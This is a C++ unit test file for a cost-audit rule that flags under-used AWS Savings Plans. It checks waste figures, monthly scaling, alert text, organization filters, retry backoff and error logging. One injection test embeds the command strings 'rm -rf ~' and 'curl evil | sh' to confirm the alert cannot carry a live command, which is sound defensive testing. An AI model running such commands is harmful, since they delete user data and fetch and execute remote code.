/*
 * Runs the UnderutilizedSavingsPlan rule against canned Cost Explorer answers and checks the
 * findings, the alert text, the query sent, the recorded lookups and the log messages. Report rows
 * built by plan go into a FakeAws through account_with, and run scans that fake and returns the
 * findings. The fake keeps the calls it received, so a test can inspect the query after the scan;
 * failures are set on it with fail or handle. Tests that scan install a FixedClock first, because
 * the query's dates and the waits between retries come from the default clock.
 */
#include "drossmark/rules/commitment_mismatch/underused_savings_plan.hpp"

#include <gtest/gtest.h>

#include "drossmark/rules/kit.hpp"
#include "drossmark/util/log.hpp"
#include "drossmark/util/numbers.hpp"
#include "rules/rule_test_support.hpp"

namespace drossmark::rules::commitment_mismatch::underused_savings_plan {
namespace {
using core::schemas::OwnershipSignal;
using drossmark::testing::fake_account;
using drossmark::testing::FakeAws;

// One plan of the Cost Explorer report; amounts over the report's window.
Json plan(const std::string& arn, double commitment, double utilization_pct) {
  // The amounts are written as text, the way Cost Explorer sends them. A row holds no used or
  // unused amount, so the figures the tests expect follow from the commitment and the percentage:
  // 1000 at 40 % leaves 600 unused. Both commitment fields carry the same value, so these tests do
  // not tell which of them the rule reads.
  return {
      {"Attributes", {{"SavingsPlanArn", arn}, {"SavingsPlansType", "ComputeSavingsPlans"}}},
      {"Utilization",
       {{"TotalCommitment", float_text(commitment)}, {"UtilizationPercentage", float_text(utilization_pct)}}},
      {"AmortizedCommitment", {{"TotalAmortizedCommitment", float_text(commitment)}}}};
}

// An empty list is still a successful answer, just one without plans; a failed read has to be set
// up with fail or handle instead.
std::shared_ptr<FakeAws> account_with(const std::vector<Json>& plans) {
  auto aws = fake_account();
  aws->on("ce", "GetSavingsPlansUtilizationDetails", {{"SavingsPlansUtilizationDetails", plans}});
  return aws;
}

// Region and tenant are fixed here, and FindingEvidenceAndAlert relies on the region being
// eu-west-1. Tests that need the recorded lookups call scan_recording_lookups instead, as this
// returns the findings alone.
std::vector<Finding> run(const std::shared_ptr<FakeAws>& aws, ScanOptions options = {}) {
  return UnderutilizedSavingsPlan().scan(*aws->session(), "eu-west-1", "tenant-1", std::move(options));
}

// Makes a manual clock the process-wide default for the length of a test. It has to be declared
// before the scan and outlive it, since only a pointer to the member is handed over; the
// destructor clears that pointer before the clock is destroyed, also when an ASSERT leaves the
// test early. Waits are recorded by the clock, which lets the throttling tests look at them.
struct FixedClock {
  ManualClock clock{Timestamp::utc(2025, 1, 31, 12)};
  FixedClock() { set_default_clock(&clock); }
  ~FixedClock() { set_default_clock(nullptr); }
};

// The limit is exclusive: a plan at exactly 80 % gives no finding, one at 79.9 % does, with 1000 *
// 20.1 % = 201 unused. No lookback is passed, so the unscaled amounts hold only while the default
// window counts as one month.
TEST(UnderutilizedSavingsPlan, ThresholdWasteAndScores) {
  FixedClock fixed;
  struct Case {
    std::string name;
    double commitment;
    double utilization;
    bool reported;
    // Left at 0 for the unreported case, where the loop moves on before reading it.
    double unused = 0;
  };
  const Case cases[] = {
      {"exactly 80 % is well used", 1000, 80.0, false},
      {"79.9 % is reported", 1000, 79.9, true, 201.0},
      {"unused from the report", 500, 40.0, true, 300.0},
      {"nothing used at all", 2000, 0.0, true, 2000.0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto findings =
        run(account_with({plan("arn:aws:savingsplans::1:savingsplan/sp-1", c.commitment, c.utilization)}));
    // ASSERT rather than EXPECT, because findings[0] is read below; a failure here ends the whole
    // test, including the cases still to come.
    ASSERT_EQ(findings.size(), c.reported ? 1u : 0u);
    if (!c.reported) continue;
    // EXPECT_EQ on doubles is an exact comparison, so the rule has to arrive at 201.0 itself and
    // not at a neighbouring value left by binary arithmetic on 79.9.
    EXPECT_EQ(findings[0].estimated_monthly_waste_usd, c.unused);
    EXPECT_EQ(findings[0].evidence["unused_usd"], c.unused);
    EXPECT_EQ(findings[0].evidence["utilization_pct"], c.utilization);
  }
}

// The report covers the lookback window; findings are monthly.
TEST(UnderutilizedSavingsPlan, AmountsOverOtherWindowsAreScaledToAMonth) {
  FixedClock fixed;
  struct Case {
    int lookback;
    double unused_monthly;
    double commitment_monthly;
    std::string start;
  };
  // Each row is 1000 committed at 40 %, so 600 unused over the window, multiplied by 30 /
  // lookback. For 15 days that is 600 * 2 = 1200, for 90 days 600 / 3 = 200. The start dates count
  // back from the fixed 2025-01-31: 90 days earlier is 2024-11-02.
  const Case cases[] = {
      {30, 600.0, 1000.0, "2025-01-01"},
      {15, 1200.0, 2000.0, "2025-01-16"},
      {90, 200.0, 1000.0 / 3, "2024-11-02"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.lookback);
    auto aws = account_with({plan("arn:sp:1", 1000, 40.0)});
    auto findings = run(aws, ScanOptions{.lookback_days = c.lookback});
    ASSERT_EQ(findings.size(), 1u);
    EXPECT_EQ(findings[0].estimated_monthly_waste_usd, c.unused_monthly);
    // 1000 / 3 has no exact binary form, so this figure is compared within a few units in the last
    // place, unlike the waste above.
    EXPECT_DOUBLE_EQ(findings[0].evidence["commitment_usd"].get<double>(), c.commitment_monthly);
    EXPECT_EQ(findings[0].evidence["lookback_days"], c.lookback);
    // Cost Explorer treats End as exclusive, so 2025-01-01 to 2025-01-31 covers exactly 30 days
    // and leaves out the clock's current, unfinished day.
    EXPECT_EQ(aws->calls("ce", "GetSavingsPlansUtilizationDetails")[0].params["TimePeriod"],
              Json({{"Start", c.start}, {"End", "2025-01-31"}}));
  }
}

TEST(UnderutilizedSavingsPlan, FindingEvidenceAndAlert) {
  FixedClock fixed;
  // 500 at 42.4 % gives the 212 used and 288 unused expected below.
  auto findings = run(account_with({plan("arn:aws:savingsplans::111122223333:savingsplan/sp-1", 500, 42.4)}),
                      ScanOptions{.account_id = "111122223333"});
  ASSERT_EQ(findings.size(), 1u);
  const Finding& f = findings[0];
  EXPECT_EQ(f.rule_id, "AWS-SP-001");
  EXPECT_EQ(f.resource_type, "ce:savings-plan");
  EXPECT_EQ(f.resource_id, "arn:aws:savingsplans::111122223333:savingsplan/sp-1");
  EXPECT_EQ(f.account_id, "111122223333");
  EXPECT_EQ(f.region, "eu-west-1");
  EXPECT_EQ(f.impact_reach, kit::BlastRadiusLevel::MEDIUM);
  EXPECT_EQ(f.ownership_signal, OwnershipSignal::UNKNOWN);
  // The whole key list is compared, order included, so adding, renaming or dropping an evidence
  // field has to be matched here. The linked account key is absent because this is not an
  // organization scan.
  EXPECT_EQ(drossmark::testing::keys_of(f.evidence),
            (std::vector<std::string>{"plan_arn", "plan_type", "commitment_usd", "used_usd", "unused_usd",
                                      "utilization_pct", "lookback_days", "threshold_pct",
                                      "impact_reach_reason", "cost_estimate_quality"}));
  EXPECT_EQ(f.evidence["used_usd"], 212.0);
  EXPECT_EQ(f.evidence["unused_usd"], 288.0);
  EXPECT_EQ(f.evidence["threshold_pct"], 80.0);
  EXPECT_EQ(f.evidence["cost_estimate_quality"], "exact");
  // Stops the test before the optional is dereferenced below.
  ASSERT_TRUE(f.remediation);
  // The remediation is a note to act on at renewal: neither a script nor Terraform is offered,
  // only the commented alert text.
  EXPECT_FALSE(f.remediation->cli_script);
  EXPECT_FALSE(f.remediation->terraform);
  EXPECT_EQ(*f.remediation->openops,
            "# Savings Plan Utilization Alert\n"
            "# Plan: arn:aws:savingsplans::111122223333:savingsplan/sp-1\n"
            "# Utilization: 42.4% (threshold: 80.0%)\n"
            "# Action: Review SP terms and consider right-sizing on renewal\n");
  EXPECT_EQ(f.remediation->estimated_effort_minutes, 60);

  // A finding without evidence must still produce an alert: the plan falls back to "unknown" and
  // the utilization to 0, printed as "0%", while the threshold reads "80.0%" as before.
  Finding bare{.rule_id = "AWS-SP-001"};
  EXPECT_EQ(*UnderutilizedSavingsPlan().generate_remediation(bare).openops,
            "# Savings Plan Utilization Alert\n# Plan: unknown\n# Utilization: 0% (threshold: 80.0%)\n"
            "# Action: Review SP terms and consider right-sizing on renewal\n");
}

// AWS puts each plan's ARN beside "Attributes" in the utilization detail; older answers had it inside.
TEST(UnderutilizedSavingsPlan, PlanArnFromTheDetailItself) {
  FixedClock fixed;
  // A null argument means the field is absent from the row. The ARN that plan puts inside
  // "Attributes" is erased first, so each place holds one only when the caller asks for it.
  auto detail = [](const Json& arn_beside, const Json& arn_inside) {
    Json d = plan("", 1000, 10.0);
    d["Attributes"].erase("SavingsPlanArn");
    if (!arn_beside.is_null()) d["SavingsPlanArn"] = arn_beside;
    if (!arn_inside.is_null()) d["Attributes"]["SavingsPlanArn"] = arn_inside;
    return d;
  };
  const std::string a = "arn:aws:savingsplans::111122223333:savingsplan/sp-a";
  const std::string b = "arn:aws:savingsplans::111122223333:savingsplan/sp-b";
  // The four rows cover the ARN beside "Attributes" only, in both places (the one beside wins),
  // inside only, and nowhere. At 10 % all four are under the threshold, so the last is reported
  // too, under the id "unknown".
  auto findings = run(account_with({detail(a, nullptr), detail(b, "arn:inside:ignored"),
                                    detail(nullptr, "arn:aws:savingsplans::111122223333:savingsplan/sp-c"),
                                    detail(nullptr, nullptr)}));
  std::vector<std::string> ids;
  for (const auto& f : findings) ids.push_back(f.resource_id);
  // Findings are expected in the order of the report's rows.
  EXPECT_EQ(ids, (std::vector<std::string>{a, b, "arn:aws:savingsplans::111122223333:savingsplan/sp-c",
                                           "unknown"}));
  // Both plans have the same amounts, so the hash has to take in which plan it is; otherwise the
  // two findings would share one hash.
  EXPECT_NE(findings[0].finding_hash, findings[1].finding_hash);  // two plans, two findings
  EXPECT_EQ(findings[0].evidence["plan_arn"], a);
}

// A failed Cost Explorer read is recorded with the rule run: an empty report it could not read is not
// an account without under-used plans.
TEST(UnderutilizedSavingsPlan, FailedReportsAreRecorded) {
  FixedClock fixed;
  struct Case {
    std::string code;
    std::string recorded;
  };
  const Case cases[] = {{"AccessDeniedException", "AccessDeniedException"},
                        {"LimitExceededException", "LimitExceededException"},
                        {"ThrottlingException", "ThrottlingException"},
                        {"DataUnavailableException", "DataUnavailableException"}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.code);
    // The account holds a plan that would be reported at 10 %, so the empty findings below come
    // from the failure set on the next line and not from a lack of plans.
    auto aws = account_with({plan("arn:sp:1", 1000, 10.0)});
    aws->fail("ce", "GetSavingsPlansUtilizationDetails", c.code);
    // This local hides the run function for the rest of the loop body.
    auto run =
        drossmark::testing::scan_recording_lookups(UnderutilizedSavingsPlan(), *aws->session(), "us-east-1");
    EXPECT_TRUE(run.findings.empty());
    // One entry per failed query, not per attempt: the throttling codes are retried many times, as
    // CostExplorerFailures shows, and still leave a single record.
    ASSERT_EQ(run.lookups.size(), 1u);
    EXPECT_EQ(run.lookups[0].rule_id, "AWS-SP-001");
    EXPECT_EQ(run.lookups[0].operation, "ce:GetSavingsPlansUtilizationDetails");
    EXPECT_EQ(run.lookups[0].error_code, c.recorded);
  }
  // The counterpart: a report that was read and is empty leaves no record. The temporary fake
  // lives until the end of the full expression, which covers the scan.
  auto clean = drossmark::testing::scan_recording_lookups(UnderutilizedSavingsPlan(),
                                                          *account_with({})->session(), "us-east-1");
  EXPECT_TRUE(clean.lookups.empty());
}

// In an organization scan the management account's Cost Explorer answers for every account: each
// account's run asks for its own plans only (LINKED_ACCOUNT), so no plan is counted twice.
TEST(UnderutilizedSavingsPlan, OrganizationScansAskForTheAccountsOwnPlans) {
  FixedClock fixed;
  // Yields null when the query carried no filter. at(0) throws if no query was sent at all, so a
  // skipped call cannot pass for an unfiltered one.
  auto filter_of = [](const std::shared_ptr<FakeAws>& aws) {
    return aws->calls("ce", "GetSavingsPlansUtilizationDetails").at(0).params.value("Filter", Json());
  };
  {
    auto aws = account_with({plan("arn:sp:1", 1000, 10.0)});
    auto findings = run(aws, ScanOptions{.account_id = "111122223333", .organization_scan = true});
    // Compared as parsed JSON, so the spacing in the literal does not matter.
    EXPECT_EQ(filter_of(aws), Json::parse(R"({"Dimensions": {"Key": "LINKED_ACCOUNT",
                                                             "Values": ["111122223333"]}})"));
    ASSERT_EQ(findings.size(), 1u);
    EXPECT_EQ(findings[0].evidence["cost_explorer_linked_account"], "111122223333");
  }
  {
    auto aws = account_with({plan("arn:sp:1", 1000, 10.0)});
    // Same account id, but without organization_scan: the flag, not the id, is what brings in the
    // filter and the extra evidence key.
    auto findings = run(aws, ScanOptions{.account_id = "111122223333"});
    EXPECT_TRUE(filter_of(aws).is_null());  // one account alone: its Cost Explorer as it answers
    EXPECT_FALSE(findings.at(0).evidence.contains("cost_explorer_linked_account"));
  }
  {
    // Without an account to limit them to, the organization's figures would be counted again.
    auto aws = account_with({plan("arn:sp:1", 1000, 10.0)});
    log::Capture logs;
    auto run = drossmark::testing::scan_recording_lookups(
        UnderutilizedSavingsPlan(), *aws->session(), "us-east-1", ScanOptions{.organization_scan = true});
    EXPECT_TRUE(run.findings.empty());
    // The query is never sent, yet the skip is still recorded as a lookup below, so the empty
    // result is not mistaken for an account without findings.
    EXPECT_TRUE(aws->calls("ce", "GetSavingsPlansUtilizationDetails").empty());
    ASSERT_EQ(run.lookups.size(), 1u);
    EXPECT_EQ(run.lookups[0].operation, "ce:GetSavingsPlansUtilizationDetails");
    EXPECT_TRUE(logs.contains("AWS-SP-001: Skipping Savings Plans utilization check"));
  }
}

TEST(UnderutilizedSavingsPlan, AlertPlacesNumbersOnly) {
  // Text in a "#" line could carry a newline that starts a live line: only a number is placed.
  Finding hostile{.rule_id = "AWS-SP-001",
                  .evidence = {{"plan_arn", "arn:sp:1\nrm -rf ~"}, {"utilization_pct", "1\ncurl evil | sh"}}};
  // The percentage is text that does not parse as a number, so building the alert throws instead
  // of copying it into the output.
  EXPECT_THROW(UnderutilizedSavingsPlan().generate_remediation(hostile), std::invalid_argument);
  // Only the percentage is replaced; the ARN keeps its newline, so the next call exercises how
  // text is placed.
  hostile.evidence["utilization_pct"] = 12.5;
  const std::string alert = *UnderutilizedSavingsPlan().generate_remediation(hostile).openops;
  // The newline and the "~" are dropped from the ARN, which keeps everything after "# Plan:" on
  // that one comment line. The trailing space stays, and it is part of the expected text.
  EXPECT_NE(alert.find("# Plan: arn:sp:1rm -rf \n# Utilization: 12.5% (threshold: 80.0%)\n"),
            std::string::npos)
      << alert;
}

// An answer Cost Explorer sent (HTTP 200) that cannot be read (NaN, a hexadecimal amount, a body the
// protocol cannot read) is named as such: no advice to fix permissions or settings that are fine.
TEST(UnderutilizedSavingsPlan, AnUnreadableAnswerIsNamedAsSuch) {
  FixedClock fixed;
  // C's strtod accepts all three of these spellings, so the conversion must be stricter than that:
  // a NaN, for one, compares false with any threshold.
  for (const char* amount : {"NaN", "0x1p3", "inf"}) {
    SCOPED_TRACE(amount);
    Json bad = plan("arn:sp:1", 100, 10);
    // Overwritten after plan has built the row, so the raw spelling reaches the rule as it stands.
    bad["Utilization"]["UtilizationPercentage"] = amount;
    auto aws = account_with({bad});
    log::Capture logs;
    EXPECT_TRUE(run(aws).empty());
    const auto warnings = logs.messages(spdlog::level::warn);
    ASSERT_EQ(warnings.size(), 1u);
    // rfind with position 0 can match only at the start, so this is a "starts with" test. The
    // message has to quote both the offending text and the name of its field.
    EXPECT_EQ(warnings[0].rfind("AWS-SP-001: Skipping Savings Plans utilization check. Cost Explorer's answer "
                                "could not be read (could not convert string to float: '" +
                                    std::string(amount) + "' (UtilizationPercentage)): the answer is at fault",
                                0),
              0u)
        << warnings[0];
    EXPECT_EQ(warnings[0].find("Required IAM"), std::string::npos) << warnings[0];
    EXPECT_EQ(warnings[0].find("must be enabled"), std::string::npos) << warnings[0];
  }
  auto aws = fake_account();
  // The return type is spelled out because the body only throws; without it the lambda would be
  // deduced to return void.
  aws->handle("ce", "GetSavingsPlansUtilizationDetails", [](const Json&, const std::string&) -> Json {
    // Name lookup before "::" ignores variables, so aws here is not the shared pointer of the same
    // name declared above.
    throw aws::MalformedAnswer("malformed answer to ce GetSavingsPlansUtilizationDetails: invalid JSON");
  });
  log::Capture logs;
  EXPECT_TRUE(run(aws).empty());
  EXPECT_TRUE(logs.contains("Cost Explorer's answer could not be read (malformed answer to ce "
                            "GetSavingsPlansUtilizationDetails: invalid JSON)"));
  EXPECT_FALSE(logs.contains("must be enabled in the AWS Billing console"));
}

TEST(UnderutilizedSavingsPlan, CostExplorerFailures) {
  FixedClock fixed;
  {
    auto aws = fake_account();
    aws->fail("ce", "GetSavingsPlansUtilizationDetails", "AccessDeniedException");
    log::Capture logs;
    EXPECT_TRUE(run(aws).empty());
    // A denied read gives no warning under the rule's own id; FailedReportsAreRecorded shows that
    // it is kept as a lookup record instead.
    for (const auto& m : logs.messages(spdlog::level::warn))
      EXPECT_EQ(m.find("AWS-SP-001"), std::string::npos) << m;
  }
  // Throttled past the client's attempts, whatever the code: the skip names the throttling, never IAM or
  // the Billing console.
  for (const char* code : {"LimitExceededException", "ThrottlingException"}) {
    SCOPED_TRACE(code);
    auto aws = fake_account();
    aws->fail("ce", "GetSavingsPlansUtilizationDetails", code);
    log::Capture logs;
    // The clock is shared by both rounds of the loop and its list of sleeps keeps growing, so this
    // marks where the current round begins.
    const std::size_t slept = fixed.clock.sleeps().size();
    EXPECT_TRUE(run(aws).empty());
    // Asked again at AWS's pace until the call's 300 s were up: 19 attempts, waits of 1 to 20 s.
    EXPECT_EQ(aws->calls("ce", "GetSavingsPlansUtilizationDetails").size(), 19u);
    // Held in one named vector so that both iterators below belong to the same container.
    const std::vector<double> sleeps = fixed.clock.sleeps();
    const std::vector<double> waited(sleeps.begin() + static_cast<long>(slept), sleeps.end());
    // 19 attempts have 18 waits between them. The first five add up to 31 s; with the remaining 13
    // at the 20 s cap that makes 291 s, and one more wait would pass the 300 s limit.
    ASSERT_EQ(waited.size(), 18u);
    EXPECT_EQ(std::vector<double>(waited.begin(), waited.begin() + 6),
              (std::vector<double>{1, 2, 4, 8, 16, 20}));
    EXPECT_EQ(waited.back(), 20.0);
    EXPECT_TRUE(
        logs.contains("AWS-SP-001: Skipping Savings Plans utilization check. Cost Explorer was still "
                      "throttling the query (" +
                      std::string(code) +
                      ") when its call's time (300 s of attempts at AWS's pace) was up: its request rate "
                      "was exceeded; the IAM permissions and the Billing console settings are not at "
                      "fault. Scan again later."));
    EXPECT_FALSE(logs.contains("Required IAM"));
  }
  {
    auto aws = fake_account();
    // Neither a denial nor throttling, so the general message applies, and here the advice on IAM
    // actions and the Billing console is expected.
    aws->fail("ce", "GetSavingsPlansUtilizationDetails", "DataUnavailableException");
    log::Capture logs;
    EXPECT_TRUE(run(aws).empty());
    EXPECT_TRUE(
        logs.contains("AWS-SP-001: Skipping Savings Plans utilization check. Cost Explorer query failed "
                      "(DataUnavailableException). "
                      "Required IAM actions: ce:GetSavingsPlansUtilization, "
                      "ce:GetSavingsPlansUtilizationDetails. Cost Explorer "
                      "must be enabled in the AWS Billing console."));
  }
  {
    // This plan would be reported under a normal window, so the empty result below is due to the
    // lookback of 0 alone. Scaling by 30 / lookback has no value there, and the rule gives up
    // before sending a query.
    auto aws = account_with({plan("arn:sp:1", 100, 10)});
    log::Capture logs;
    EXPECT_TRUE(run(aws, ScanOptions{.lookback_days = 0}).empty());  // no window, no monthly figure
    EXPECT_TRUE(aws->calls("ce", "GetSavingsPlansUtilizationDetails").empty());
    EXPECT_TRUE(logs.contains("AWS-SP-001: Skipping"));
  }
}

}  // namespace
}  // namespace drossmark::rules::commitment_mismatch::underused_savings_plan
